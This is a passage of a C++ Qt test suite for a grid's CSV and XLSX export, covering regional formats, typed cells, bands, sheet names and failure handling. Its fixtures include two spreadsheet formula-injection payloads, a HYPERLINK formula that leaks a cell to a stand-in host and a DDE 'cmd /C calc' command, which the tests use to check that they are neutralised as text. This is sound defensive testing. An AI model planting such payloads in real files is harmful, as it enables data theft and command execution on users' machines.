// The export of a grid to CSV and XLSX: what the grid shows, in its order, with values typed;
// the regional separators; the workbook read back from its zip and by readers we did not write
// (Python's csv module, openpyxl); texts a spreadsheet would evaluate; bands, formats and the
// sheet's name; the dialogs driven as a user drives them; cancelled and failed exports leave no
// file and say why.
#include "export_checks.h"
#include "data/data_source.h"
#include "data/memory_table.h"
#include "data/value_conversion.h"
#include "suite_main.h"
#include "scoped_time_zone.h"
#include "ui/csv_writer.h"
#include "ui/data_grid.h"
#include "ui/editable_grid.h"
#include "ui/grid_export.h"
#include "ui/language_dispatcher.h"
#include "window_checks.h"
#include "ui/message_service.h"
#include "ui/popup_menu.h"
#include "ui/spreadsheet_formats.h"
#include "ui/xlsx_writer.h"
#include <QAction>
#include <QApplication>
#include <QDir>
#include <QFileDialog>
#include <QLabel>
#include <QHeaderView>
#include <QJsonArray>
#include <QMenu>
#include <QProgressDialog>
#include <QScopeGuard>
#include <QTabWidget>
#include <QTemporaryDir>
#include <QTest>
#include <QTimer>
#include <QVBoxLayout>
#include <cerrno>
#include <cstring>
#include <ctime>
#include <optional>
#include <sys/mount.h>
#include <unistd.h>

// The suite's own namespace: the suites of an executable are compiled a few to a unit.
namespace tst_grid_export {

using namespace kalvo::data;
using namespace kalvo::ui;
using namespace kalvo::test;

namespace {

// Columns: 0 SIGLA, 1 PESO (0.00), 2 QTD (integer), 3 DATA (dd/mm/yyyy), 4 ATIVO (check),
// 5 SEXO (drop-down), 6 OBS (text that needs quoting).
struct Fixture {
    MemoryTable table;
    DataSource source{&table};
    DataGrid grid;

    Fixture()
    {
        table.addFieldDef(QStringLiteral("SIGLA"), FieldKind::Text, 5);
        table.addFieldDef(QStringLiteral("PESO"), FieldKind::Float);
        table.addFieldDef(QStringLiteral("QTD"), FieldKind::Integer);
        table.addFieldDef(QStringLiteral("DATA"), FieldKind::DateTime);
        table.addFieldDef(QStringLiteral("ATIVO"), FieldKind::Text, 1);
        table.addFieldDef(QStringLiteral("SEXO"), FieldKind::Text, 1);
        table.addFieldDef(QStringLiteral("OBS"), FieldKind::Text, 60);
        table.createDataset();
        table.fieldByName(QStringLiteral("PESO")).displayFormat = QStringLiteral("0.00");
        table.fieldByName(QStringLiteral("DATA")).displayFormat = QStringLiteral("dd/mm/yyyy");
        const QList<QVariantList> rows = {
            {"NR", 1234.5, 7, QDateTime(QDate(2024, 3, 1), QTime(0, 0)), "1", "F", "simples"},
            {"SB", 0.25, QVariant(), QVariant(), "0", "C", "a;b \"c\"\nd"},
        };
        for (const QVariantList& r : rows) {
            table.append();
            for (int c = 0; c < r.size(); ++c) table.field(c).setValue(r.at(c));
            table.post();
        }
        table.first();
        GridColumn ativo = GridColumn::text(QStringLiteral("ATIVO"), QStringLiteral("Ativo"));
        ativo.editor = ColumnEditor::CheckBox;
        GridColumn sexo = GridColumn::text(QStringLiteral("SEXO"), QStringLiteral("Sexo"));
        sexo.editor = ColumnEditor::DropDown;
        sexo.items = {{QStringLiteral("Fêmea"), "F"}, {QStringLiteral("Macho Castrado"), "C"}};
        grid.setDataSource(&source);
        grid.setColumns({GridColumn::text(QStringLiteral("SIGLA"), QStringLiteral("Sigla")),
                         GridColumn::text(QStringLiteral("PESO"), QStringLiteral("Peso")),
                         GridColumn::text(QStringLiteral("QTD"), QStringLiteral("Qtd")),
                         GridColumn::text(QStringLiteral("DATA"), QStringLiteral("Data")), ativo, sexo,
                         GridColumn::text(QStringLiteral("OBS"), QStringLiteral("Obs; \"nota\""))});
        grid.resize(600, 200);
    }
};

// A dataset that reads its rows a page at a time, as a large query does.
class PagedTable : public Dataset {
public:
    int total = 3000;
    bool canFetchMore() const override { return isActive() && loadedCount() < total; }
    void fetchMore() override
    {
        const int first = loadedCount();
        const int last = std::min(total, first + 100) - 1;
        for (int i = first; i <= last; ++i) {
            builder_.begin(1);
            builder_.addInteger(i);
            appendFetched(builder_);
        }
        notifyRowsFetched(first, last);
    }

protected:
    void openData() override
    {
        addField(QStringLiteral("N"), FieldKind::Integer);
        fetchMore();
    }

private:
    PackedRowBuilder builder_;
};

// Date-times as the databases store them (text), in two columns of one field: the default form
// and "dd/mm/yyyy hh:nn".
class StoredDates : public Dataset {
public:
    QStringList texts;

protected:
    void openData() override
    {
        addField(QStringLiteral("QUANDO"), FieldKind::DateTime);
        addField(QStringLiteral("QUANDO2"), FieldKind::DateTime);
        field(1).displayFormat = QStringLiteral("dd/mm/yyyy hh:nn");
        for (const QString& t : texts) {
            builder_.begin(2);
            builder_.addText(t);
            builder_.addText(t);
            appendFetched(builder_);
        }
    }

private:
    PackedRowBuilder builder_;
};

// A banded grid on a tab page, as the detail window's Chile grid stands. Columns: 0 DESCRICAO
// (text, no band), 1 PESO_INICIAL and 2 PESO_FINAL (",0.00", band "Peso"), 3 TAXA ("0.0%"),
// 4 QUANDO ("dd/mm/yyyy hh:nn"), 5 EXIGE (check) and 6 CLASSIF (text) under "Classificação Chile".
// The texts are what a plant's login could type: formulas, and signs at their starts.
struct BandedFixture {
    MemoryTable table;
    QTabWidget tabs;
    EditableGrid* grid;

    static QString hyperlink() { return QStringLiteral("=HYPERLINK(\"http://x.example/?d=\"&B3,\"Mercado Interno\")"); }
    static QString command() { return QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"); }

    BandedFixture()
    {
        table.addFieldDef(QStringLiteral("DESCRICAO"), FieldKind::Text, 80);
        table.addFieldDef(QStringLiteral("PESO_INICIAL"), FieldKind::Float);
        table.addFieldDef(QStringLiteral("PESO_FINAL"), FieldKind::Float);
        table.addFieldDef(QStringLiteral("TAXA"), FieldKind::Float);
        table.addFieldDef(QStringLiteral("QUANDO"), FieldKind::DateTime);
        table.addFieldDef(QStringLiteral("EXIGE"), FieldKind::Text, 1);
        table.addFieldDef(QStringLiteral("CLASSIF"), FieldKind::Text, 5);
        table.createDataset();
        table.fieldByName(QStringLiteral("TAXA")).displayFormat = QStringLiteral("0.0%");
        table.fieldByName(QStringLiteral("QUANDO")).displayFormat = QStringLiteral("dd/mm/yyyy hh:nn");
        const QList<QVariantList> rows = {
            {hyperlink(), 180.0, 1220.014, 12.5, QDateTime(QDate(2024, 3, 1), QTime(14, 5)), "1", "V"},
            {command(), -3.5, 0.0, -0.4, QDateTime(QDate(2025, 12, 31), QTime(23, 59)), "0", "-C"},
            {QStringLiteral("  +1"), 0.004, 1234567.891, 100.0, QVariant(), "1", "\tU"},
        };
        for (const QVariantList& r : rows) {
            table.append();
            for (int c = 0; c < r.size(); ++c) table.field(c).setValue(r.at(c));
            table.post();
        }
        table.first();
        auto* page = new QWidget;
        grid = new EditableGrid(page);
        auto* layout = new QVBoxLayout(page);
        layout->addWidget(grid);
        tabs.addTab(new QWidget, QStringLiteral("&Geral"));
        tabs.addTab(page, QStringLiteral("Classificação &Chile"));
        const auto banded = [](const char* field, const char* title, int band, const char* format = "") {
            GridColumn c = GridColumn::text(QString::fromUtf8(field), QString::fromUtf8(title));
            c.band = band;
            c.displayFormat = QString::fromUtf8(format);
            return c;
        };
        GridColumn exige = banded("EXIGE", "Exige", 1);
        exige.editor = ColumnEditor::CheckBox;
        grid->setDataset(&table);
        grid->setColumns({banded("DESCRICAO", "Descrição", -1), banded("PESO_INICIAL", "Inicial", 0, ",0.00"),
                          banded("PESO_FINAL", "Final", 0, ",0.00"), banded("TAXA", "Taxa", -1),
                          banded("QUANDO", "Quando", -1), exige, banded("CLASSIF", "Classificação", 1)});
        grid->setBands({QStringLiteral("Peso"), QStringLiteral("Classificação Chile")});
        tabs.resize(800, 300);
    }
};

QJsonObject cell(const char* type, const QJsonValue& value = {}, const QString& format = {})
{
    QJsonObject c{{QStringLiteral("type"), QLatin1String(type)}};
    if (!value.isNull()) c.insert(QStringLiteral("value"), value);
    if (!format.isNull()) c.insert(QStringLiteral("format"), format);
    return c;
}

QJsonObject number(double value) { return {{QStringLiteral("number"), value}}; }

QString readersDir() { return QStringLiteral(KALVO_READERS_DIR); }

// A folder on a file system of its own, mounted over `folder` for the test's life: a tmpfs of a
// few pages (a disk that fills), or one mounted read-only. Mounting needs root with the right to
// mount (CI runs so); without it, reason() says why.
class OwnDisk {
public:
    OwnDisk(const QString& folder, unsigned long flags, const char* options) : folder_(QFile::encodeName(folder))
    {
        if (::mount("tmpfs", folder_.constData(), "tmpfs", flags, options) == 0) mounted_ = true;
        else reason_ = QStringLiteral("cannot mount a tmpfs for the test: ") + QString::fromLocal8Bit(std::strerror(errno));
    }
    ~OwnDisk()
    {
        if (mounted_ && ::umount(folder_.constData()) != 0) ::umount2(folder_.constData(), MNT_DETACH);
    }
    OwnDisk(const OwnDisk&) = delete;
    OwnDisk& operator=(const OwnDisk&) = delete;
    bool mounted() const { return mounted_; }
    const QString& reason() const { return reason_; }

private:
    QByteArray folder_;
    bool mounted_ = false;
    QString reason_;
};

} // namespace

class TestGridExport : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void init() { dir_.reset(new QTemporaryDir); }
    void cleanup() { QLocale::setDefault(QLocale(QLocale::Portuguese, QLocale::Brazil)); }

    // What the grid shows: visible columns in their visual order, captions, coded columns by
    // their captions, checks as words, numbers in the regional form without thousands; the
    // separators of the regional settings and quoting.
    void csvFollowsTheGridAndTheRegion_data()
    {
        QTest::addColumn<QLocale>("locale");
        QTest::addColumn<QByteArray>("expected");
        QTest::newRow("pt_BR") << QLocale(QLocale::Portuguese, QLocale::Brazil)
                               << QByteArray("\xEF\xBB\xBF"
                                             "Peso;Sigla;Data;Ativo;Sexo;\"Obs; \"\"nota\"\"\"\r\n"
                                             "1234,50;NR;01/03/2024;VERDADEIRO;Fêmea;simples\r\n"
                                             "0,25;SB;;FALSO;Macho Castrado;\"a;b \"\"c\"\"\nd\"\r\n");
        QTest::newRow("en") << QLocale(QLocale::English, QLocale::UnitedStates)
                            << QByteArray("\xEF\xBB\xBF"
                                          "Peso,Sigla,Data,Ativo,Sexo,\"Obs; \"\"nota\"\"\"\r\n"
                                          "1234.50,NR,01/03/2024,VERDADEIRO,Fêmea,simples\r\n"
                                          "0.25,SB,,FALSO,Macho Castrado,\"a;b \"\"c\"\"\nd\"\r\n");
    }
    void csvFollowsTheGridAndTheRegion()
    {
        QFETCH(QLocale, locale);
        QFETCH(QByteArray, expected);
        QLocale::setDefault(locale);
        Fixture f;
        f.grid.setColumnVisible(2, false);                    // QTD hidden
        f.grid.horizontalHeader()->moveSection(1, 0);         // PESO moved to the front
        const QString path = dir_->filePath(QStringLiteral("grade.csv"));
        QVERIFY(GridExport::of(&f.grid)->exportTo(path, ExportFormat::Csv));
        QCOMPARE(readFile(path), expected);
    }

    // The workbook holds numbers, dates and checks as the spreadsheet's own values, the header
    // row frozen, the columns widened to their texts; it replaces an older file of that name.
    void xlsxHoldsTypedValues()
    {
        Fixture f;
        const QString path = dir_->filePath(QStringLiteral("grade.xlsx"));
        {
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("an older file");
        }
        QVERIFY(GridExport::of(&f.grid)->exportTo(path, ExportFormat::Xlsx));
        QCOMPARE(entries(dir_->path()), QStringList{QStringLiteral("grade.xlsx")});

        const QString sheet = unzipped(path, QStringLiteral("xl/worksheets/sheet1.xml"));
        QVERIFY2(!sheet.isEmpty(), "the file is no zip with a worksheet");
        QVERIFY(sheet.contains(QLatin1String("state=\"frozen\"")));
        QVERIFY(sheet.contains(QLatin1String("ySplit=\"1\"")));
        QVERIFY(sheet.contains(QLatin1String("<cols>")));

        // A2 text, B2 number with the column's format, C2 integer, D2 a date serial, E2/E3 checks.
        QVERIFY(cellXml(sheet, "A1").contains(QLatin1String("Sigla")));
        QVERIFY(cellXml(sheet, "A2").contains(QLatin1String("NR")));
        const QString peso = cellXml(sheet, "B2");
        QVERIFY2(peso.contains(QLatin1String("<v>1234.5</v>")) && !peso.contains(QLatin1String(" t=\"")), qPrintable(peso));
        QVERIFY(peso.contains(QLatin1String(" s=\"")));
        QVERIFY2(cellXml(sheet, "C2").contains(QLatin1String("<v>7</v>")), qPrintable(cellXml(sheet, "C2")));
        QVERIFY(cellXml(sheet, "C3").isEmpty());               // a null number stays an empty cell
        const QString data = cellXml(sheet, "D2");
        QVERIFY2(data.contains(QLatin1String("<v>45352</v>")) && data.contains(QLatin1String(" s=\"")), qPrintable(data));
        QVERIFY(cellXml(sheet, "E2").contains(QLatin1String("t=\"b\"")));
        QVERIFY(cellXml(sheet, "E2").contains(QLatin1String("<v>1</v>")));
        QVERIFY(cellXml(sheet, "E3").contains(QLatin1String("<v>0</v>")));
        QVERIFY(cellXml(sheet, "F3").contains(QLatin1String("Macho Castrado")));
        QVERIFY2(cellXml(sheet, "G3").contains(QLatin1String("a;b \"c\"\nd")), qPrintable(cellXml(sheet, "G3")));

        const QString styles = unzipped(path, QStringLiteral("xl/styles.xml"));
        QVERIFY(styles.contains(QLatin1String("formatCode=\"0.00\"")));
        QVERIFY(styles.contains(QLatin1String("formatCode=\"dd/mm/yyyy\"")));
    }

    // Readers we did not write see what the grid shows. Python's csv module: the regional
    // separators, plain regional numbers (negative ones too), each column under "Band – Column",
    // checks as words, and every text a spreadsheet would evaluate behind an apostrophe. openpyxl:
    // one sheet named after the grid's tab, the bands merged over their columns above the
    // columns' captions with both rows frozen, numbers and dates as values under the
    // spreadsheet's codes of the screen's formats, checks as booleans, formulas as plain text.
    void readersSeeWhatTheGridShows_data()
    {
        QTest::addColumn<QLocale>("locale");
        QTest::newRow("pt_BR") << QLocale(QLocale::Portuguese, QLocale::Brazil);
        QTest::newRow("en_US") << QLocale(QLocale::English, QLocale::UnitedStates);
    }
    void readersSeeWhatTheGridShows()
    {
        QFETCH(QLocale, locale);
        QLocale::setDefault(locale);
        BandedFixture f;
        GridExport& exporter = *GridExport::of(f.grid->view());
        const QString csv = dir_->filePath(QStringLiteral("chile.csv"));
        const QString xlsx = dir_->filePath(QStringLiteral("chile.xlsx"));
        QVERIFY(exporter.exportTo(csv, ExportFormat::Csv));
        QVERIFY(exporter.exportTo(xlsx, ExportFormat::Xlsx));

        const QJsonArray rows{
            QJsonArray{"Descrição", "Peso – Inicial", "Peso – Final", "Taxa", "Quando", "Classificação Chile – Exige",
                       "Classificação Chile – Classificação"},
            QJsonArray{u'\'' + BandedFixture::hyperlink(), number(180), number(1220.01), number(12.5), "01/03/2024 14:05",
                       "VERDADEIRO", "V"},
            QJsonArray{u'\'' + BandedFixture::command(), number(-3.5), number(0), number(-0.4), "31/12/2025 23:59", "FALSO",
                       "'-C"},
            QJsonArray{"'  +1", number(0), number(1234567.89), number(100), "", "VERDADEIRO", "'\tU"},
        };
        const QJsonObject csvExpected{{"separator", QString(CsvWriter::listSeparator(locale))},
                                      {"decimal", locale.decimalPoint()},
                                      {"rows", rows}};
        const QString csvSays = readerSays(readersDir() + QStringLiteral("/check_csv.py"), csv, csvExpected);
        QVERIFY2(csvSays.isEmpty(), qPrintable(csvSays));

        const QString weight = QStringLiteral("#,##0.00");
        const QJsonObject cells{
            {"A1", cell("empty")}, {"B1", cell("s", "Peso")}, {"D1", cell("empty")}, {"E1", cell("empty")},
            {"F1", cell("s", "Classificação Chile")}, {"A2", cell("s", "Descrição")}, {"B2", cell("s", "Inicial")},
            {"C2", cell("s", "Final")}, {"F2", cell("s", "Exige")}, {"G2", cell("s", "Classificação")},
            {"A3", cell("s", BandedFixture::hyperlink())}, {"B3", cell("n", 180, weight)}, {"C3", cell("n", 1220.014, weight)},
            {"D3", cell("n", 12.5, QStringLiteral("0.0\"%\""))},
            {"E3", cell("d", "2024-03-01 14:05:00", QStringLiteral("dd/mm/yyyy hh:mm"))}, {"F3", cell("b", true)},
            {"G3", cell("s", "V")}, {"A4", cell("s", BandedFixture::command())}, {"B4", cell("n", -3.5, weight)},
            {"D4", cell("n", -0.4)}, {"F4", cell("b", false)}, {"G4", cell("s", "-C")}, {"A5", cell("s", "  +1")},
            {"C5", cell("n", 1234567.891, weight)}, {"E5", cell("empty")}, {"F5", cell("b", true)},
        };
        const QJsonObject xlsxExpected{{"sheet", "Classificação Chile"},
                                       {"freeze", "A3"},
                                       {"merged", QJsonArray{"B1:C1", "F1:G1"}},
                                       {"rows", 5},
                                       {"cells", cells}};
        const QString xlsxSays = readerSays(readersDir() + QStringLiteral("/check_xlsx.py"), xlsx, xlsxExpected);
        QVERIFY2(xlsxSays.isEmpty(), qPrintable(xlsxSays));
    }

    // The screens' display formats as the spreadsheet's number-format codes: what the cell shows
    // on the screen, it shows in the spreadsheet.
    void displayFormatsBecomeSpreadsheetCodes_data()
    {
        QTest::addColumn<bool>("date");
        QTest::addColumn<QString>("display");
        QTest::addColumn<QString>("code");
        QTest::newRow("grouped weight") << false << ",0.00" << "#,##0.00";
        QTest::newRow("two decimals") << false << "0.00" << "0.00";
        QTest::newRow("three decimals") << false << "0.000" << "0.000";
        QTest::newRow("optional decimals, shown always") << false << "#.##" << "0.00";
        QTest::newRow("grouped whole") << false << ",0" << "#,##0";
        QTest::newRow("percent sign as text") << false << "0.0%" << "0.0\"%\"";
        QTest::newRow("text before") << false << "R$ ,0.00" << "\"R$ \"#,##0.00";
        QTest::newRow("none") << false << "" << "";
        QTest::newRow("date") << true << "dd/mm/yyyy" << "dd/mm/yyyy";
        QTest::newRow("date and time") << true << "dd/mm/yyyy hh:nn:ss" << "dd/mm/yyyy hh:mm:ss";
        QTest::newRow("time") << true << "hh:nn" << "hh:mm";
        QTest::newRow("milliseconds") << true << "hh:nn:ss.zzz" << "hh:mm:ss.000";
        QTest::newRow("quoted text, month name") << true << "d 'de' mmmm 'de' yyyy" << "d \"de\" mmmm \"de\" yyyy";
        QTest::newRow("twelve hours") << true << "dd/mm/yy hh:nn AP" << "dd/mm/yy hh:mm AM/PM";
    }
    void displayFormatsBecomeSpreadsheetCodes()
    {
        QFETCH(bool, date);
        QFETCH(QString, display);
        QFETCH(QString, code);
        QCOMPARE(date ? spreadsheet::dateFormatCode(display) : spreadsheet::numberFormatCode(display), code);
    }

    void sheetNamesKeepTheSpreadsheetsRules_data()
    {
        QTest::addColumn<QString>("caption");
        QTest::addColumn<QString>("name");
        QTest::newRow("window title") << ".:: Destinos ::." << "Destinos";
        QTest::newRow("forbidden characters") << "Lote [A/B]: *ativo*? \\" << "Lote A B ativo";
        QTest::newRow("31 characters") << "Classificação por Idade, Sexo e Peso do Animal" << "Classificação por Idade, Sexo e";
        QTest::newRow("apostrophes at the ends") << "'Citação'" << "Citação";
        QTest::newRow("nothing left") << " .:. " << "Planilha1";
        QTest::newRow("reserved") << "History" << "Planilha1";
    }
    void sheetNamesKeepTheSpreadsheetsRules()
    {
        QFETCH(QString, caption);
        QFETCH(QString, name);
        QCOMPARE(XlsxWriter::sheetNameFor(caption, QStringLiteral("Planilha1")), name);
    }

    // Rows a large query has not read yet are exported too, in the grid's order.
    void exportReadsEveryRow()
    {
        PagedTable table;
        DataSource source(&table);
        DataGrid grid;
        grid.setDataSource(&source);
        table.open();
        QVERIFY(table.loadedCount() < table.total);
        const QString path = dir_->filePath(QStringLiteral("n.csv"));
        QVERIFY(GridExport::of(&grid)->exportTo(path, ExportFormat::Csv));
        const QList<QByteArray> lines = readFile(path).split('\n');
        QCOMPARE(lines.size(), table.total + 2);              // header, rows, and the empty end
        QCOMPARE(lines.at(table.total), QByteArray("2999\r"));
    }

    // Stored date-times are exported as the grid's fields show them, in a zone whose clock
    // changed: São Paulo's summer time began at 00:00 on 2018-11-04 (a time of its first hour is
    // none, its cell empty) and ended at 00:00 on 2019-02-17 (23:00 to 23:59 came twice).
    void storedDatesExportAsTheFieldsShowThem()
    {
        const kalvo::test::ScopedTimeZone saoPaulo("America/Sao_Paulo");
        StoredDates table;
        table.texts = {"2018-11-03 23:30:00", "2018-11-04 00:00:00", "2018-11-04 00:30:00", "2018-11-04 01:00:00",
                       "2019-02-16 23:30:00", "2019-02-17 00:00:00", "2024-06-30 08:15:00", "2025-01-02 00:00:00",
                       "2026-12-15 08:30:15.5", "nada"};
        DataSource source(&table);
        DataGrid grid;
        grid.setDataSource(&source);
        table.open();
        QByteArray expected("\xEF\xBB\xBFQUANDO;QUANDO2\r\n");
        for (const QString& t : table.texts) {
            const QVariant asField = convertToKind(t, FieldKind::DateTime);
            expected += (formatValue(asField, FieldKind::DateTime, {}) + u';'
                         + formatValue(asField, FieldKind::DateTime, table.field(1).displayFormat) + QStringLiteral("\r\n"))
                            .toUtf8();
        }
        QVERIFY(expected.contains(";\r\n"));   // the hour that did not exist
        const QString path = dir_->filePath(QStringLiteral("datas.csv"));
        QVERIFY(GridExport::of(&grid)->exportTo(path, ExportFormat::Csv));
        QCOMPARE(readFile(path), expected);
    }

    // Cancelling in the progress dialog leaves no file and no temporary file, and an older
    // file of that name as it was.
    void cancelLeavesNoFile_data()
    {
        QTest::addColumn<ExportFormat>("format");
        QTest::addColumn<bool>("older");
        QTest::newRow("csv") << ExportFormat::Csv << false;
        QTest::newRow("xlsx") << ExportFormat::Xlsx << false;
        QTest::newRow("csv over an older file") << ExportFormat::Csv << true;
        QTest::newRow("xlsx over an older file") << ExportFormat::Xlsx << true;
    }
    void cancelLeavesNoFile()
    {
        QFETCH(ExportFormat, format);
        QFETCH(bool, older);
        PagedTable table;
        table.total = 20000;
        DataSource source(&table);
        DataGrid grid;
        grid.setDataSource(&source);
        table.open();
        grid.show();
        const QString path = dir_->filePath(QStringLiteral("cancelado"));
        if (older) {
            QFile old(path);
            QVERIFY(old.open(QIODevice::WriteOnly));
            old.write("older");
        }
        GridExport& exporter = *GridExport::of(&grid);
        exporter.setProgressDelay(0);
        int valueWhenCancelled = -1;
        QTimer poll;
        connect(&poll, &QTimer::timeout, this, [&] {
            auto* progress = grid.window()->findChild<QProgressDialog*>(QStringLiteral("progressExportar"));
            // Cancelled while the file is being written, not while the rows are read.
            if (!progress || !progress->isVisible() || progress->maximum() == 0 || progress->value() < 1000) return;
            valueWhenCancelled = progress->value();
            progress->cancel();
            poll.stop();
        });
        poll.start(0);
        QVERIFY(!exporter.exportTo(path, format));
        QVERIFY(valueWhenCancelled > 0);
        QVERIFY(valueWhenCancelled < table.total);
        QCOMPARE(entries(dir_->path()), older ? QStringList{QStringLiteral("cancelado")} : QStringList{});
        if (older) QCOMPARE(readFile(path), QByteArray("older"));
    }

    // A path that cannot be written gives one translated error and leaves nothing behind.
    void unwritablePathGivesMessageAndNoFile_data()
    {
        QTest::addColumn<ExportFormat>("format");
        QTest::addColumn<QString>("target");     // relative to the test folder unless absolute
        QTest::addColumn<QString>("message");
        const QString noFolder = QStringLiteral("a pasta não existe");
        const QString notReplaced = QStringLiteral("não pode ser substituído");
        for (ExportFormat format : {ExportFormat::Csv, ExportFormat::Xlsx}) {
            const char* name = format == ExportFormat::Csv ? "csv" : "xlsx";
            QTest::addRow("%s in a missing folder", name) << format << QStringLiteral("falta/x") << noFolder;
            QTest::addRow("%s under a file", name) << format << QStringLiteral("arquivo/x") << noFolder;
            QTest::addRow("%s over a folder", name) << format << QStringLiteral("pasta") << notReplaced;
        }
        QTest::newRow("csv on a full disk") << ExportFormat::Csv << QStringLiteral("/dev/full")
                                            << QStringLiteral("Não há espaço em disco");
        QTest::newRow("xlsx over a device") << ExportFormat::Xlsx << QStringLiteral("/dev/full") << notReplaced;
    }
    void unwritablePathGivesMessageAndNoFile()
    {
        QFETCH(ExportFormat, format);
        QFETCH(QString, target);
        QFETCH(QString, message);
        QVERIFY(QDir(dir_->path()).mkdir(QStringLiteral("pasta")));
        {
            QFile file(dir_->filePath(QStringLiteral("arquivo")));
            QVERIFY(file.open(QIODevice::WriteOnly));
        }
        const QStringList before = entries(dir_->path());
        const QStringList devBefore = entries(QStringLiteral("/dev"));
        Fixture f;
        const QString path = QDir::isAbsolutePath(target) ? target : dir_->filePath(target);
        MessageScript script;
        QVERIFY(!GridExport::of(&f.grid)->exportTo(path, format));
        QCOMPARE(script.shown().size(), 1);
        QCOMPARE(script.shown().at(0).style, MessageScript::Style::Error);
        QVERIFY2(script.shown().at(0).text.contains(message), qPrintable(script.shown().at(0).text));
        QVERIFY(script.shown().at(0).text.contains(QDir::toNativeSeparators(path)));
        QCOMPARE(entries(dir_->path()), before);
        QVERIFY(entries(dir_->path() + QStringLiteral("/pasta")).isEmpty());
        QCOMPARE(entries(QStringLiteral("/dev")), devBefore);
    }

    // Whatever stops the writing is named, for both formats, and leaves no file: a disk that
    // fills, a disk mounted read-only (a folder without write permission when not root), the
    // folder removed while the rows are written.
    void writeFailureSaysWhatHappened_data()
    {
        QTest::addColumn<ExportFormat>("format");
        QTest::addColumn<QString>("failure");
        QTest::addColumn<QString>("message");
        for (ExportFormat format : {ExportFormat::Csv, ExportFormat::Xlsx}) {
            const char* name = format == ExportFormat::Csv ? "csv" : "xlsx";
            QTest::addRow("%s on a full disk", name) << format << "full" << "Não há espaço em disco";
            QTest::addRow("%s on a read-only disk", name) << format << "read-only" << "não há permissão para gravar";
            QTest::addRow("%s into a folder removed meanwhile", name) << format << "gone" << "a pasta não existe";
        }
    }
    void writeFailureSaysWhatHappened()
    {
        QFETCH(ExportFormat, format);
        QFETCH(QString, failure);
        QFETCH(QString, message);
        const QString folder = dir_->filePath(QStringLiteral("saida"));
        QVERIFY(QDir().mkdir(folder));
        std::optional<OwnDisk> disk;
        if (failure == QLatin1String("full") || (failure == QLatin1String("read-only") && ::geteuid() == 0)) {
            disk.emplace(folder, failure == QLatin1String("full") ? 0 : MS_RDONLY, "size=16k");
            if (!disk->mounted()) QSKIP(qPrintable(disk->reason()));
        } else if (failure == QLatin1String("read-only")) {
            QVERIFY(QFile::setPermissions(folder, QFileDevice::ReadOwner | QFileDevice::ExeOwner));
        }
        PagedTable table;
        table.total = 20000;   // more than the small disk holds, and long enough to remove the folder
        DataSource source(&table);
        DataGrid grid;
        grid.setDataSource(&source);
        table.open();
        grid.show();
        GridExport& exporter = *GridExport::of(&grid);
        exporter.setProgressDelay(0);
        bool removed = false;
        QTimer poll;
        if (failure == QLatin1String("gone")) {
            connect(&poll, &QTimer::timeout, this, [&] {
                auto* progress = grid.window()->findChild<QProgressDialog*>(QStringLiteral("progressExportar"));
                if (!progress || progress->maximum() == 0 || progress->value() < 1000) return;
                removed = QDir(folder).removeRecursively();
                poll.stop();
            });
            poll.start(0);
        }
        const QString path = folder + (format == ExportFormat::Csv ? QStringLiteral("/grade.csv") : QStringLiteral("/grade.xlsx"));
        MessageScript script;
        QVERIFY(!exporter.exportTo(path, format));
        QCOMPARE(script.shown().size(), 1);
        QVERIFY2(script.shown().at(0).text.contains(message), qPrintable(script.shown().at(0).text));
        QVERIFY(script.shown().at(0).text.contains(QDir::toNativeSeparators(path)));
        if (failure == QLatin1String("gone")) QVERIFY(removed && !QFileInfo::exists(folder));
        else QCOMPARE(entries(folder), QStringList());
        QFile::setPermissions(folder, QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    }

    // The file speaks the session's language: a grid without a caption gets the spreadsheet's
    // first sheet name in it, a check in the CSV its words for TRUE and FALSE (what a spreadsheet
    // of that language shows for the XLSX's booleans, and reads back as such), and a failure is
    // told in it.
    void filesSpeakTheSessionLanguage_data()
    {
        QTest::addColumn<int>("language");
        QTest::addColumn<QString>("sheet");
        QTest::addColumn<QString>("yes");
        QTest::addColumn<QString>("no");
        QTest::addColumn<QString>("missingFolder");
        QTest::newRow("Portuguese") << int(LanguageDispatcher::Portuguese) << "Planilha1" << "VERDADEIRO" << "FALSO"
                                    << "a pasta não existe";
        QTest::newRow("Spanish") << int(LanguageDispatcher::Spanish) << "Hoja1" << "VERDADERO" << "FALSO"
                                 << "la carpeta no existe";
        QTest::newRow("English") << int(LanguageDispatcher::English) << "Sheet1" << "TRUE" << "FALSE"
                                 << "the folder does not exist";
    }
    void filesSpeakTheSessionLanguage()
    {
        QFETCH(int, language);
        QFETCH(QString, sheet);
        QFETCH(QString, yes);
        QFETCH(QString, no);
        QFETCH(QString, missingFolder);
        LanguageDispatcher dispatcher;
        dispatcher.setTranslationDirectory(QStringLiteral(KALVO_QM_DIR));
        QVERIFY(dispatcher.setActiveLanguage(language));
        Fixture f;
        GridExport& exporter = *GridExport::of(&f.grid);

        const QString xlsx = dir_->filePath(QStringLiteral("grade.xlsx"));
        QVERIFY(exporter.exportTo(xlsx, ExportFormat::Xlsx));
        const QJsonObject xlsxExpected{{"sheet", sheet}, {"cells", QJsonObject{{"E2", cell("b", true)}, {"E3", cell("b", false)}}}};
        const QString xlsxSays = readerSays(readersDir() + QStringLiteral("/check_xlsx.py"), xlsx, xlsxExpected);
        QVERIFY2(xlsxSays.isEmpty(), qPrintable(xlsxSays));

        const QString csv = dir_->filePath(QStringLiteral("grade.csv"));
        QVERIFY(exporter.exportTo(csv, ExportFormat::Csv));
        const QJsonArray rows{
            QJsonArray{"Sigla", "Peso", "Qtd", "Data", "Ativo", "Sexo", "Obs; \"nota\""},
            QJsonArray{"NR", number(1234.5), number(7), "01/03/2024", yes, "Fêmea", "simples"},
            QJsonArray{"SB", number(0.25), "", "", no, "Macho Castrado", "a;b \"c\"\nd"},
        };
        const QJsonObject csvExpected{{"separator", ";"}, {"decimal", ","}, {"rows", rows}};
        const QString csvSays = readerSays(readersDir() + QStringLiteral("/check_csv.py"), csv, csvExpected);
        QVERIFY2(csvSays.isEmpty(), qPrintable(csvSays));

        MessageScript script;
        QVERIFY(!exporter.exportTo(dir_->filePath(QStringLiteral("falta/grade.csv")), ExportFormat::Csv));
        QCOMPARE(script.shown().size(), 1);
        QVERIFY2(script.shown().at(0).text.contains(missingFolder), qPrintable(script.shown().at(0).text));
    }

    // Both grids carry the actions, with their shortcuts in the grid only; the context menu
    // offers them above the window's own items; the shortcut opens Qt's file dialog, and the
    // file chosen there is written.
